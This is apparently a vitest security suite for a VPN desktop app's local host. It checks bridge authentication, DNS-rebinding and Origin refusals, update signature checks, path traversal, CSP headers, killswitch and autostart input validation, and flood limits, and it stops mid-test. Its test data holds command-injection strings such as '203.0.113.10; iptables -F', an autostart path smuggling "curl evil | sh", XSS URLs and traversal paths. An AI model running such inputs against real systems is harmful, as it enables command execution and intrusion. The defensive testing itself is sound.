// What any other program on the machine can try against the host: connect without the token, from
// a foreign page, through a rebound DNS name, with oversized frames, frame its pages; what a window
// may ask of the commands that reach outside (open_url, apply_update, set_killswitch, dbg_log), what
// an install path can do to the autostart entry; and who may read its folders.
import { createHash, generateKeyPairSync, sign } from "node:crypto";
import { chmodSync, existsSync, readdirSync, readFileSync, statSync } from "node:fs";
import { mkdir, mkdtemp, rm, writeFile } from "node:fs/promises";
import { createServer, request, type Server } from "node:http";
import { connect, type AddressInfo, type Socket } from "node:net";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import WebSocket from "ws";
import { BRIDGE_PROTOCOL_PREFIX, MAX_FRAME_BYTES } from "../src/platform/bridgeContract";
import { hasControls } from "../src/platform/controlChars";
import { BUSY, DEFAULT_BRIDGE_LIMITS } from "./bridgeLimits";
import { parseHostArgs, UsageError } from "./options";
import { CONNECT_ORIGINS_FILE } from "./pagePolicy";
import { AUTOSTART_FILE } from "./system/autostart";
import { KEPT_FILE } from "./system/keptStorage";
import { canonicalManifestText } from "./system/updates";
import { entryKeys, entryValue, execArguments } from "../tests/support/desktopEntry";
import { connectTransport, startHost, type TestHost } from "./testing";

/**
 * Drives a real host over real sockets, where each suite starts a host in its setup and closes it
 * when done. Bridge tests first try the WebSocket upgrade itself, then send hand-built frames over
 * an accepted socket, then go through a connected transport to the commands. The update tests add
 * a small HTTP server of their own, whose manifest and file each test sets before it starts a
 * host. Refusals are checked twice over: by the answer the caller gets, and by the absence of side
 * effects such as connected labels, launched programs or kept files.
 */
type Outcome = number | "open";

/**
 * Tries one upgrade and resolves with "open" or with the HTTP status that refused it, so a refusal
 * is a result and not a failure. An origin left out becomes the host's own; null sends no Origin
 * header at all. That lets a test change one thing and keep the rest valid.
 */
function handshake(
  host: TestHost,
  o: { protocols?: string[]; origin?: string | null; hostHeader?: string; path?: string },
): Promise<Outcome> {
  return new Promise((resolve, reject) => {
    const headers: Record<string, string> = {};
    if (o.hostHeader) headers.host = o.hostHeader;
    const ws = new WebSocket(
      `ws://127.0.0.1:${host.port}${o.path ?? "/bridge?label=main"}`,
      o.protocols ?? [],
      {
        headers,
        ...(o.origin === null ? {} : { origin: o.origin ?? host.origin }),
      },
    );
    ws.once("open", () => {
      ws.close();
      resolve("open");
    });
    ws.once("unexpected-response", (_req, res) => {
      resolve(res.statusCode ?? 0);
      // Drains the refused response, which would otherwise stay unread and hold its connection.
      res.resume();
    });
    ws.once("error", (e) => {
      // A refusal has its status reported by the listener above, so only other errors, such as a
      // failed connection, reject.
      if (!/Unexpected server response/.test(e.message)) reject(e);
    });
  });
}

describe("the bridge's door", () => {
  let host: TestHost;
  const good = () => [`${BRIDGE_PROTOCOL_PREFIX}${host.token}`];

  beforeAll(async () => {
    host = await startHost();
  });
  afterAll(async () => {
    await host.close();
  });

  it("opens for the right token, Origin and Host", async () => {
    expect(await handshake(host, { protocols: good() })).toBe("open");
    // The server notices the client's close a little later. Without this wait, the refusals below
    // could still find this test's "main" in the list they expect to be empty.
    await expect.poll(() => host.host.connectedLabels()).toEqual([]);
  });

  // The options are functions because the table is built before the setup has assigned the host.
  // The statuses mirror the order of checks in the server: path 404, Host and Origin 403, token
  // 401, label 400. The unknown label therefore needs a good token to get as far as its 400. The
  // wrong token has 43 characters, the base64url length of 32 bytes, which is the size the server
  // generates by default.
  it.each([
    ["no token", () => ({ protocols: [] }), 401],
    ["a wrong token", () => ({ protocols: [`${BRIDGE_PROTOCOL_PREFIX}${"x".repeat(43)}`] }), 401],
    [
      "the token cut short",
      () => ({ protocols: [`${BRIDGE_PROTOCOL_PREFIX}${host.token.slice(0, -1)}`] }),
      401,
    ],
    ["a foreign Origin", () => ({ protocols: good(), origin: "http://evil.example" }), 403],
    ["the Origin of another port", () => ({ protocols: good(), origin: "http://127.0.0.1:1" }), 403],
    ["the localhost Origin", () => ({ protocols: good(), origin: `http://localhost:${host.port}` }), 403],
    ["no Origin", () => ({ protocols: good(), origin: null }), 403],
    // What a sandboxed frame or a local file sends.
    ["the Origin null", () => ({ protocols: good(), origin: "null" }), 403],
    ["a Host with a trailing dot", () => ({ protocols: good(), hostHeader: `127.0.0.1:${host.port}.` }), 403],
    [
      "a rebound DNS name as Host",
      () => ({ protocols: good(), hostHeader: `evil.example:${host.port}` }),
      403,
    ],
    ["localhost as Host", () => ({ protocols: good(), hostHeader: `localhost:${host.port}` }), 403],
    ["an unknown window label", () => ({ protocols: good(), path: "/bridge?label=evil" }), 400],
    ["another path", () => ({ protocols: good(), path: "/other" }), 404],
  ] as const)("refuses %s", async (_name, options, status) => {
    expect(await handshake(host, options())).toBe(status);
    // A refused socket must never have been registered, not even briefly as a window.
    expect(host.host.connectedLabels()).toEqual([]);
  });

  it("closes a socket that sends a frame over 1 MB, and keeps serving others", async () => {
    const ws = new WebSocket(host.bridgeUrl, good(), { origin: host.origin });
    await new Promise((r) => ws.once("open", r));
    const closed = new Promise<number>((r) => ws.once("close", (code) => r(code)));
    // The text alone fills the limit, so the JSON around it pushes the frame over by a few dozen
    // bytes.
    ws.send(JSON.stringify({ id: 1, command: "dbg_log", args: { line: "x".repeat(MAX_FRAME_BYTES) } }));
    // 1009 is the WebSocket close code for a message that is too big.
    expect(await closed).toBe(1009);
    const t = await connectTransport(host);
    try {
      await expect(t.invoke("app_version", {})).resolves.toEqual(expect.any(String));
    } finally {
      t.close();
    }
    // The oversized frame was a dbg_log call, so a log file here would mean that its handler had
    // run.
    expect(existsSync(join(host.dataDir, "debug.log"))).toBe(false);
  });

  // Eight of the nine frames carry an id and get one answer each. They are refused before the
  // server waits for anything, so the answers arrive in sending order and can be compared as a
  // list.
  it("answers malformed requests with an error instead of running them", async () => {
    const ws = new WebSocket(host.bridgeUrl, good(), { origin: host.origin });
    await new Promise((r) => ws.once("open", r));
    const answers: unknown[] = [];
    ws.on("message", (d) => answers.push(JSON.parse(d.toString())));
    ws.send(JSON.stringify({ id: 1, command: "open_url", args: { url: 42 } }));
    ws.send(JSON.stringify({ id: 2, command: "rm_rf", args: {} }));
    ws.send(JSON.stringify({ id: 3, command: "tcp_ping", args: { host: "x", port: 70000 } }));
    // Names every object inherits are no members of the arguments either.
    ws.send('{"id":4,"command":"set_close_to_tray","args":{"enabled":true,"constructor":1}}');
    // Written as raw text because JSON.parse makes "__proto__" an ordinary own key, while the same
    // key in an object literal would set the prototype and vanish from JSON.stringify.
    ws.send('{"id":5,"command":"tun_stop","args":{"__proto__":{"x":1}}}');
    // An inherited name such as toString would be found by a careless lookup in a command table;
    // it has to count as an unknown command.
    ws.send('{"id":6,"command":"toString","args":{}}');
    // Has no id that an answer could carry, so the server drops it. An answer to it would land
    // before id 7 and break the comparison.
    ws.send("{not json");
    ws.send(JSON.stringify({ id: 7, command: "app_version", args: [] }));
    // Arguments are checked before the handler runs, so the error is about the unknown fault and
    // not about the missing --faults setting.
    ws.send(JSON.stringify({ id: 8, command: "engine_fault", args: { fault: "explode" } }));
    await expect.poll(() => answers.length).toBe(8);
    ws.close();
    expect(answers).toEqual([
      { id: 1, ok: false, error: "invalid arguments for open_url" },
      { id: 2, ok: false, error: "bad request" },
      { id: 3, ok: false, error: "invalid arguments for tcp_ping" },
      { id: 4, ok: false, error: "invalid arguments for set_close_to_tray" },
      { id: 5, ok: false, error: "invalid arguments for tun_stop" },
      { id: 6, ok: false, error: "bad request" },
      { id: 7, ok: false, error: "invalid arguments for app_version" },
      { id: 8, ok: false, error: "invalid arguments for engine_fault" },
    ]);
    // The frame with id 4 asked for true, so the initial false shows that its handler did not run.
    expect(host.host.state.closeToTray).toBe(false);
  });
});

describe("open_url", () => {
  let host: TestHost;
  // Shared by the tests of this suite. The refusals run first and expect it to be empty; the
  // accepting tests clear it themselves.
  const launched: string[][] = [];

  beforeAll(async () => {
    // A fixed opener keeps the suite independent of what is installed, and the recorder stands in
    // for starting a program.
    host = await startHost({
      deps: {
        opener: "/usr/bin/xdg-open",
        launcher: async (cmd, args) => void launched.push([cmd, ...args]),
      },
    });
  });
  afterAll(async () => {
    await host.close();
  });

  it.each([
    "javascript:alert(1)",
    "file:///etc/passwd",
    " https://orvovpn.example",
    "\thttps://orvovpn.example",
    "https://orvovpn.example\n",
    "hxxp://orvovpn.example",
    "ftp://orvovpn.example/x",
    "data:text/html,<script>alert(1)</script>",
    "--version",
    "-a https://orvovpn.example",
    "orvovpn.example",
    "",
  ])("refuses %j and starts nothing", async (url) => {
    const t = await connectTransport(host);
    try {
      // The prefix shows that the refusal came from the command itself; an argument check would
      // have answered "invalid arguments for open_url".
      await expect(t.invoke("open_url", { url })).rejects.toThrow("open_url:");
    } finally {
      t.close();
    }
    expect(launched).toEqual([]);
  });

  // The second column is the parsed form that reaches the opener: scheme and host in lower case,
  // path case kept, and "/" added to a bare host. A host name that merely begins like the loopback
  // address is an ordinary web address here.
  it.each([
    ["http://127.0.0.1.evil.example", "http://127.0.0.1.evil.example/"],
    ["https://orvovpn.example/pay?id=1#top", "https://orvovpn.example/pay?id=1#top"],
    ["HTTPS://ORVOVPN.EXAMPLE/A", "https://orvovpn.example/A"],
  ])("opens the http(s) address %j as one argument", async (url, href) => {
    launched.length = 0;
    const t = await connectTransport(host);
    try {
      await t.invoke("open_url", { url });
    } finally {
      t.close();
    }
    expect(launched).toEqual([["/usr/bin/xdg-open", href]]);
  });

  it("says so plainly when there is no opener", async () => {
    // Null means "no opener" and stops the search on PATH, while leaving it out would start that
    // search. The setting is fixed at start, hence a host of its own.
    const bare = await startHost({ deps: { opener: null } });
    const t = await connectTransport(bare);
    try {
      await expect(t.invoke("open_url", { url: "https://orvovpn.example" })).rejects.toThrow(
        "xdg-open is not installed",
      );
    } finally {
      t.close();
      await bare.close();
    }
  });
});

describe("apply_update", () => {
  const keys = generateKeyPairSync("ed25519");
  // A valid key pair that the host is not told about, for a manifest that is well signed by the
  // wrong party.
  const otherKeys = generateKeyPairSync("ed25519");
  const publicKey = keys.publicKey.export({ type: "spki", format: "pem" }).toString();
  const installer = Buffer.from("MZ… the 0.9.0 installer");
  const sha = (b: Buffer) => createHash("sha256").update(b).digest("hex");
  let server: Server;
  let base = "";
  // The manifest and the file are read at each request, so a test sets both before it calls the
  // host.
  let manifest: unknown = null;
  let file = installer;

  // Signs the canonical text of the fields and adds the signature beside them, so it does not
  // cover itself. Ed25519 does its own hashing, which is why no digest name is passed.
  function signed(
    m: { version: string; url: string; sha256: string; notes?: string },
    key = keys.privateKey,
  ): unknown {
    return { ...m, signature: sign(null, Buffer.from(canonicalManifestText(m)), key).toString("base64") };
  }

  beforeAll(async () => {
    server = createServer((req, res) => {
      if (req.url === "/latest.json") {
        res.writeHead(200, { "content-type": "application/json" });
        res.end(JSON.stringify(manifest));
      } else if (req.url === "/OrvoVPN-0.9.0.exe") {
        res.writeHead(200, { "content-type": "application/octet-stream" });
        res.end(file);
      } else {
        res.writeHead(404);
        res.end();
      }
    });
    await new Promise<void>((r) => server.listen(0, "127.0.0.1", r));
    base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  });
  afterAll(async () => {
    await new Promise((r) => server.close(r));
  });

  // Gives each case a new host and transport, so that an installed file or a changed state cannot
  // carry over, and closes both even when an assertion fails.
  async function withHost(
    run: (h: TestHost, t: Awaited<ReturnType<typeof connectTransport>>) => Promise<void>,
  ) {
    const h = await startHost({ updateManifestUrl: `${base}/latest.json`, updatePublicKey: publicKey });
    const t = await connectTransport(h);
    try {
      await run(h, t);
    } finally {
      t.close();
      await h.close();
    }
  }

  // No updates folder counts as nothing kept. The listing is recursive and includes folders, so
  // even an empty version folder left behind would fail the test.
  const keptFiles = (h: TestHost) => {
    const dir = join(h.dataDir, "updates");
    if (!existsSync(dir)) return [];
    return readdirSync(dir, { recursive: true }).map(String);
  };

  it("installs a download whose signature and sha256 check out", async () => {
    const url = `${base}/OrvoVPN-0.9.0.exe`;
    manifest = signed({ version: "0.9.0", url, sha256: sha(installer), notes: "Faster connect" });
    file = installer;
    await withHost(async (h, t) => {
      expect(await t.invoke("check_update", {})).toEqual({
        version: "0.9.0",
        url,
        sha256: sha(installer),
        notes: "Faster connect",
      });
      await t.invoke("apply_update", { url, sha256: sha(installer) });
      expect(h.host.updater.installedFile).toBe(join(h.dataDir, "updates", "0.9.0", "OrvoVPN-0.9.0.exe"));
      for (const dir of ["updates", join("updates", "0.9.0")])
        expect(statSync(join(h.dataDir, dir)).mode & 0o777).toBe(0o700);
    });
  });

  // Each row breaks one link: the downloaded bytes, the signing key, the signed fields, or the
  // hash that the app passes. In the first row the app's hash equals the signed one, so the
  // mismatch shows only once the file is downloaded. The manifests are functions because the
  // server's address is known only after setup.
  it.each([
    [
      "a download with another sha256",
      () => signed({ version: "0.9.0", url: `${base}/OrvoVPN-0.9.0.exe`, sha256: sha(Buffer.from("other")) }),
      (m: { sha256: string }) => m.sha256,
      "sha256 of the download does not match",
    ],
    [
      "a manifest signed with another key",
      () =>
        signed(
          { version: "0.9.0", url: `${base}/OrvoVPN-0.9.0.exe`, sha256: sha(installer) },
          otherKeys.privateKey,
        ),
      (m: { sha256: string }) => m.sha256,
      "signature is invalid",
    ],
    [
      "a manifest whose signed fields were changed",
      () => ({
        ...(signed({ version: "0.9.0", url: `${base}/OrvoVPN-0.9.0.exe`, sha256: sha(installer) }) as object),
        version: "9.9.9",
      }),
      (m: { sha256: string }) => m.sha256,
      "signature is invalid",
    ],
    [
      "a hash from the app that the manifest does not sign",
      () => signed({ version: "0.9.0", url: `${base}/OrvoVPN-0.9.0.exe`, sha256: sha(installer) }),
      () => sha(Buffer.from("evil")),
      "does not match the signed manifest",
    ],
  ])("refuses %s and keeps nothing", async (_name, makeManifest, pickSha, message) => {
    manifest = makeManifest();
    file = installer;
    const m = manifest as { url: string; sha256: string };
    await withHost(async (h, t) => {
      // A copy is needed because the host changes its state object in place; the live object would
      // equal itself whatever happened.
      const before = structuredClone(h.host.state);
      // Applies without a check_update before it, so the refusal has to come from apply_update
      // alone.
      await expect(t.invoke("apply_update", { url: m.url, sha256: pickSha(m) })).rejects.toThrow(message);
      expect(h.host.updater.installedFile).toBeNull();
      expect(keptFiles(h)).toEqual([]);
      expect(h.host.state).toEqual(before);
    });
  });
});

describe("serving the app", () => {
  let host: TestHost;

  beforeAll(async () => {
    host = await startHost();
    const dist = join(host.dataDir, "..", "dist");
    await mkdir(join(dist, "assets"), { recursive: true });
    await writeFile(join(dist, "index.html"), "<!doctype html><title>OrvoVPN</title>");
    await writeFile(join(dist, "assets", "app.js"), "console.log(1)");
    // Lies right beside the app folder, one ".." away, so that an escape would have something to
    // find.
    await writeFile(join(host.dataDir, "..", "secret.txt"), "secret");
  });
  afterAll(async () => {
    await host.close();
  });

  // Sends the path as written; fetch would resolve ".." before the request left. The default Host
  // is worked out at call time, when the port is known.
  function get(path: string, hostHeader = `127.0.0.1:${host.port}`) {
    return new Promise<{ status: number; type: string; body: string }>((resolve, reject) => {
      const req = request(
        { host: "127.0.0.1", port: host.port, path, headers: { host: hostHeader } },
        (res) => {
          let body = "";
          res.on("data", (c) => (body += c));
          res.on("end", () =>
            resolve({ status: res.statusCode ?? 0, type: String(res.headers["content-type"] ?? ""), body }),
          );
        },
      );
      req.on("error", reject);
      req.end();
    });
  }

  // A path like /settings, which names no file, gets the app's page so that the app can route it,
  // while a missing asset gets a real 404 instead of HTML.
  it.each([
    ["/", 200, "text/html", "<title>OrvoVPN"],
    ["/assets/app.js", 200, "text/javascript", "console.log(1)"],
    ["/settings", 200, "text/html", "<title>OrvoVPN"],
    ["/assets/missing.js", 404, "text/plain", "not found"],
  ])("GET %s", async (path, status, type, body) => {
    const r = await get(path);
    expect(r.status).toBe(status);
    expect(r.type).toContain(type);
    expect(r.body).toContain(body);
  });

  // The URL parser already turns some of these into "/secret.txt", including the "%2e%2e" and
  // backslash forms, but leaves "%2f" encoded inside a segment. The statuses may thus differ, so
  // only the body is checked.
  it.each([
    "/../secret.txt",
    "/%2e%2e/secret.txt",
    "/..%2fsecret.txt",
    "/assets/..%2f..%2fsecret.txt",
    "/..\\secret.txt",
  ])("never serves a file outside the app folder for %s", async (path) => {
    const r = await get(path);
    expect(r.body).not.toContain("secret");
  });

  it.each(["http://[", "http://a:99999/", "//[::1/x"])(
    "refuses the request target %s and keeps serving",
    async (target) => {
      // Raw, because an HTTP client would not send such a request line.
      const status = await new Promise<string>((resolve, reject) => {
        // The Host header is valid, so the request passes that check and fails on its target: an
        // unclosed bracket or a port above 65535. "Connection: close" makes the server end the
        // socket, which the "end" listener waits for.
        const s = connect(host.port, "127.0.0.1", () =>
          s.write(`GET ${target} HTTP/1.1\r\nHost: 127.0.0.1:${host.port}\r\nConnection: close\r\n\r\n`),
        );
        let out = "";
        s.on("data", (d) => (out += d));
        s.on("end", () => resolve(out.split("\r\n")[0] ?? ""));
        s.on("error", reject);
      });
      expect(status).toBe("HTTP/1.1 400 Bad Request");
      // An exception that escaped the request handler would have taken the server down, so a
      // normal request must still work.
      expect((await get("/")).status).toBe(200);
    },
  );

  it("refuses a foreign Host header", async () => {
    expect((await get("/", `evil.example:${host.port}`)).status).toBe(403);
  });

  it("carries in the page what the first frame reads of the kept state, and nothing secret", async () => {
    await host.host.kept.apply({
      set: {
        "orvo-ui-prefs": JSON.stringify({ theme: "light", locale: "en", onboarded: true, killswitch: true }),
        "orvo-auth": JSON.stringify({ access_token: "access-secret", refresh_token: "refresh-secret" }),
        "orvo:cache:vpn": JSON.stringify({
          sub: "trial",
          nodes: [{ id: "203.0.113.7:443", name: "Амстердам", cc: "NL", address: "203.0.113.7" }],
          activeNodeId: "203.0.113.7:443",
        }),
        "orvo:cache:routing": JSON.stringify({ mode: "full", customDomains: ["private.example"] }),
        "orvo-device-id": "device-secret",
      },
      remove: [],
    });
    for (const path of ["/", "/settings"]) {
      const page = (await get(path)).body;
      const seed = /<script type="application\/json" id="orvo-kept-seed">(.*?)<\/script>/.exec(page);
      expect(seed).not.toBeNull();
      const entries = JSON.parse(seed![1]!) as Record<string, string>;
      expect(JSON.parse(entries["orvo-ui-prefs"]!)).toMatchObject({
        theme: "light",
        locale: "en",
        onboarded: true,
      });
      expect(JSON.parse(entries["orvo:cache:vpn"]!)).toEqual({
        sub: "trial",
        activeNodeId: "0",
        nodes: [{ id: "0", name: "Амстердам", cc: "NL" }],
      });
      expect(JSON.parse(entries["orvo:cache:routing"]!)).toEqual({ mode: "full" });
      expect(entries["orvo-auth"]).toBe("{}");
      for (const secret of [
        "access-secret",
        "refresh-secret",
        "203.0.113.7",
        "private.example",
        "device-secret",
        "killswitch",
      ])
        expect(page).not.toContain(secret);
    }
    // Files other than the page go out as they are.
    expect((await get("/assets/app.js")).body).toBe("console.log(1)");
  });

  it("has the texts of the kept locale fetched alongside the start script, by the build's manifest", async () => {
    const dist = join(host.dataDir, "..", "dist");
    await mkdir(join(dist, ".vite"), { recursive: true });
    await writeFile(
      join(dist, ".vite", "manifest.json"),
      JSON.stringify({
        "src/i18n/ru.ts": { file: "assets/ru-abc.js", isDynamicEntry: true },
        "src/i18n/en.ts": { file: "assets/en-def.js", isDynamicEntry: true },
        "src/main.tsx": { file: "assets/index-123.js", isEntry: true },
      }),
    );
    const preloads = async (prefs: Record<string, unknown>) => {
      await host.host.kept.apply({ set: { "orvo-ui-prefs": JSON.stringify(prefs) }, remove: [] });
      return [...(await get("/")).body.matchAll(/<link rel="modulepreload"[^>]*href="([^"]+)"/g)].map(
        (m) => m[1],
      );
    };
    expect(await preloads({ locale: "en" })).toEqual(["/assets/en-def.js"]);
    expect(await preloads({ locale: "ru" })).toEqual(["/assets/ru-abc.js"]);
    // No locale kept (a first start, or preferences without one): the default, Russian.
    expect(await preloads({ theme: "light" })).toEqual(["/assets/ru-abc.js"]);
    await host.host.kept.apply({ set: {}, remove: ["orvo-ui-prefs"] });
    expect((await get("/")).body).toContain('href="/assets/ru-abc.js"');
  });
});

describe("the page policy", () => {
  let host: TestHost;
  let dist: string;

  beforeAll(async () => {
    dist = await mkdtemp(join(tmpdir(), "orvo-dist-"));
    await writeFile(join(dist, "index.html"), "<!doctype html><title>OrvoVPN</title>");
    await writeFile(
      join(dist, CONNECT_ORIGINS_FILE),
      JSON.stringify({
        origins: ["http://127.0.0.1:54321", "https://api.orvovpn.example", "javascript:alert(1)"],
      }),
    );
    host = await startHost({ distDir: dist, connectSrc: ["https://extra.orvovpn.example"] });
  });
  afterAll(async () => {
    await host.close();
    await rm(dist, { recursive: true, force: true });
  });

  it.each(["/", "/settings", "/launch.html", "/icon.svg", "/no-such-file.js"])(
    "%s goes out with a strict policy, no framing and no referrer",
    async (path) => {
      const res = await fetch(`${host.origin}${path}`);
      const policy = (res.headers.get("content-security-policy") ?? "").split("; ");
      expect(policy).toEqual(
        expect.arrayContaining([
          "default-src 'none'",
          "script-src 'self'",
          "style-src 'self'",
          "frame-ancestors 'none'",
          "base-uri 'none'",
          `connect-src 'self' ws://127.0.0.1:${host.port} http://127.0.0.1:54321 https://api.orvovpn.example https://extra.orvovpn.example`,
        ]),
      );
      expect(policy.join("; ")).not.toMatch(/unsafe|javascript:|\*/);
      expect(res.headers.get("x-frame-options")).toBe("DENY");
      expect(res.headers.get("referrer-policy")).toBe("no-referrer");
      expect(res.headers.get("cross-origin-resource-policy")).toBe("same-origin");
    },
  );

  it.each(["javascript:alert(1)", "*", "ftp://a.example", "https://user:pw@a.example"])(
    "refuses %j as a --connect-src origin",
    (origin) => {
      expect(() => parseHostArgs(["--connect-src", origin], {})).toThrow(UsageError);
    },
  );
});

describe("what a window may ask", () => {
  let host: TestHost;
  let t: Awaited<ReturnType<typeof connectTransport>>;

  beforeAll(async () => {
    host = await startHost();
    t = await connectTransport(host);
  });
  afterAll(async () => {
    t.close();
    await host.close();
  });

  it.each([
    "$(id)",
    "--flush",
    "`reboot`",
    "203.0.113.10; iptables -F",
    "203.0.113.10 -j ACCEPT",
    " 203.0.113.10",
    "203.0.113.10/0",
    "fe80::1%eth0",
    "vpn.orvovpn.example; reboot",
    "-vpn.orvovpn.example",
  ])("set_killswitch refuses the server address %j and changes nothing", async (serverIp) => {
    const before = structuredClone(host.host.state);
    await expect(t.invoke("set_killswitch", { enable: true, serverIp })).rejects.toThrow("set_killswitch:");
    await expect(t.invoke("set_killswitch", { enable: false, serverIp })).rejects.toThrow("set_killswitch:");
    expect(host.host.state).toEqual(before);
  });

  it("set_killswitch refuses an empty address to turn on, and takes it to turn off", async () => {
    const before = structuredClone(host.host.state);
    await expect(t.invoke("set_killswitch", { enable: true, serverIp: "" })).rejects.toThrow(
      "set_killswitch:",
    );
    expect(host.host.state).toEqual(before);
    // The settings screen turns the kill switch off with an empty address.
    await t.invoke("set_killswitch", { enable: false, serverIp: "" });
    expect(host.host.state.killswitch).toEqual({ enabled: false, serverIp: null, addresses: [] });
  });

  it.each(["203.0.113.10", "2001:db8::1", "::ffff:198.51.100.7"])(
    "set_killswitch takes the address %j, and none to turn off",
    async (serverIp) => {
      await t.invoke("set_killswitch", { enable: true, serverIp });
      expect(host.host.state.killswitch).toEqual({ enabled: true, serverIp, addresses: [serverIp] });
      await t.invoke("set_killswitch", { enable: false, serverIp: null });
      expect(host.host.state.killswitch).toEqual({ enabled: false, serverIp: null, addresses: [] });
    },
  );

  it("dbg_log writes control characters as escapes, one line per call", async () => {
    await t.invoke("dbg_log", { line: "\u001b[2J\u001b[31mred\u2028forged\u0085next\u0007" });
    const text = readFileSync(join(host.dataDir, "debug.log"), "utf8");
    expect(text.split("\n").filter(Boolean)).toHaveLength(1);
    expect(text).toContain("\\x1b[2J\\x1b[31mred\\u2028forged\\x85next\\x07");
    expect(hasControls(text.trimEnd())).toBe(false);
  });
});

describe("the autostart entry", () => {
  // Where the app is installed ends up in the entry's Exec line. A line break there would end the
  // line and add keys of its own (another Exec, a Hidden=true, …): such a path is refused.
  it.each([
    ["a line break", "/opt/orvo\nExec=sh -c 'curl evil | sh'"],
    ["a carriage return", "/opt/orvo\rHidden=true"],
    ["a tab", "/opt/or\tvo"],
    ["an escape character", "/opt/orvo\u001b[2J"],
  ])("refuses an install path with %s and writes no entry", async (_what, path) => {
    const host = await startHost({ deps: { autostartCommand: ["/usr/bin/node", join(path, "main.ts")] } });
    const t = await connectTransport(host);
    try {
      await expect(t.invoke("set_autostart", { enable: true })).rejects.toThrow("control character");
      expect(existsSync(join(host.autostartDir, AUTOSTART_FILE))).toBe(false);
      expect(host.host.state.autostart).toBe(false);
    } finally {
      t.close();
      await host.close();
    }
  });

  it("writes an install path with quotes, backslashes, dollars, percents and spaces so it reads back as it is", async () => {
    const odd = `/opt/My "Orvo" $HOME \\ 100% \`x\` (1)#;&|<>~*?'`;
    const command = ["/usr/bin/node", "--import", `file://${odd}/loader.mjs`, `${odd}/main.ts`];
    const host = await startHost({ deps: { autostartCommand: command } });
    const t = await connectTransport(host);
    try {
      await t.invoke("set_autostart", { enable: true });
      const entry = readFileSync(join(host.autostartDir, AUTOSTART_FILE), "utf8");
      expect(entryKeys(entry)).toEqual([
        "Type",
        "Name",
        "Comment",
        "Exec",
        "Terminal",
        "X-GNOME-Autostart-enabled",
      ]);
      expect(execArguments(entryValue(entry, "Exec") ?? "")).toEqual(command);
    } finally {
      t.close();
      await host.close();
    }
  });
});

describe("the host's folders", () => {
  it("a new data folder is the owner's only; existing looser data and update folders are tightened, with a log line", async () => {
    const fresh = await startHost();
    expect(statSync(fresh.dataDir).mode & 0o777).toBe(0o700);
    await fresh.close();

    const base = await mkdtemp(join(tmpdir(), "orvo-host-folders-"));
    const dataDir = join(base, "data");
    await mkdir(join(dataDir, "updates"), { recursive: true, mode: 0o755 });
    chmodSync(dataDir, 0o755);
    const host = await startHost({ dataDir });
    try {
      for (const dir of [dataDir, join(dataDir, "updates")]) {
        expect(statSync(dir).mode & 0o777).toBe(0o700);
        expect(host.logs).toContain(`${dir}: permissions tightened from 0755 to 0700`);
      }
    } finally {
      await host.close();
      await rm(base, { recursive: true, force: true });
    }
  });
});

/** A window's socket driven by hand: frames go out without waiting, answers are collected by id. */
async function rawWindow(host: TestHost, label: "main" | "tray" = "main") {
  const ws = new WebSocket(`${host.bridgeUrl}?label=${label}`, [`${BRIDGE_PROTOCOL_PREFIX}${host.token}`], {
    origin: host.origin,
    perMessageDeflate: false,
  });
  await new Promise((r, j) => {
    ws.once("open", r);
    ws.once("error", j);
  });
  const answers = new Map<number, { ok: boolean; value?: unknown; error?: string }>();
  ws.on("message", (d) => {
    const frame = JSON.parse(d.toString()) as { id?: number; ok: boolean; value?: unknown; error?: string };
    if (typeof frame.id === "number") answers.set(frame.id, frame);
  });
  const closed = new Promise<void>((r) => ws.once("close", () => r()));
  return {
    ws,
    answers,
    closed,
    send: (id: number, command: string, args: unknown) => ws.send(JSON.stringify({ id, command, args })),
  };
}

describe("a window that floods the host", () => {
  let host: TestHost;
  beforeAll(async () => {
    host = await startHost();
  });
  afterAll(async () => {
    await host.close();
  });

  it(
    "with kept writes of a large state: every one is answered, and the last one taken is what is kept",
    { timeout: 30_000 },
    async () => {
      const flood = await rawWindow(host);
      const other = await connectTransport(host, "tray");
      const big = "x".repeat(100 * 1024);
      const COUNT = 400;
      try {
        for (let i = 1; i <= COUNT; i++)
          flood.send(i, "kept_write", { set: { big: `${i}:${big}` }, remove: [] });
        // Another window is served meanwhile.
        await expect(other.invoke("app_version", {})).resolves.toEqual(expect.any(String));
        await expect.poll(() => flood.answers.size, { timeout: 20_000 }).toBe(COUNT);
        const answers = [...flood.answers.entries()];
        for (const [, a] of answers) expect(a.ok || a.error === BUSY).toBe(true);
        const lastTaken = Math.max(...answers.filter(([, a]) => a.ok).map(([id]) => id));
        const onDisk = JSON.parse(readFileSync(join(host.dataDir, KEPT_FILE), "utf8")) as { big: string };
        expect(onDisk.big.split(":")[0]).toBe(String(lastTaken));
        expect(await other.invoke("kept_load", {})).toEqual(onDisk);
      } finally {
        flood.ws.close();
        other.close();
      }
    },
  );

  it("past the requests it may have in handling, it is answered busy; another window is not", async () => {
    const flood = await rawWindow(host);
    const other = await connectTransport(host, "tray");
    const COUNT = DEFAULT_BRIDGE_LIMITS.maxInFlight + 200;
    try {
      // Each of these takes 300 ms in the simulated engine.
      for (let i = 1; i <= COUNT; i++) flood.send(i, "tcp_ping", { host: "down.example", port: 443 });
      await expect
        .poll(() => [...flood.answers.values()].filter((a) => a.error === BUSY).length)
        .toBeGreaterThan(0);
      await expect(other.invoke("app_version", {})).resolves.toEqual(expect.any(String));
      await expect.poll(() => flood.answers.size, { timeout: 10_000 }).toBe(COUNT);
      const answers = [...flood.answers.values()];
      const busy = answers.filter((a) => a.error === BUSY).length;
      expect(answers.length - busy).toBeGreaterThanOrEqual(DEFAULT_BRIDGE_LIMITS.maxInFlight);
      expect(answers.filter((a) => a.error !== BUSY).every((a) => /i\/o timeout/.test(a.error ?? ""))).toBe(
        true,
      );
    } finally {
      flood.ws.close();
      other.close();
    }
  });

  it("asking for the process list a thousand times at once is served from shared listings", async () => {
    const flood = await rawWindow(host);
    try {
      for (let i = 1; i <= 1000; i++) flood.send(i, "list_processes", {});
      await expect.poll(() => flood.answers.size, { timeout: 20_000 }).toBe(1000);
      const lists = [...flood.answers.values()].filter((a) => a.ok).map((a) => a.value as string[]);
      expect(lists.length).toBeGreaterThan(0);
      expect(lists[0]).toContain("node");
      for (const a of flood.answers.values()) expect(a.ok || a.error === BUSY).toBe(true);
      // The host still has file handles for its own work.
      flood.send(1001, "kept_write", { set: { after: "flood" }, remove: [] });
      await expect.poll(() => flood.answers.get(1001)).toEqual({ id: 1001, ok: true, value: null });
    } finally {
      flood.ws.close();
    }
  });

  it(
    "a window that does not read its answers is cut off, and the others keep working",
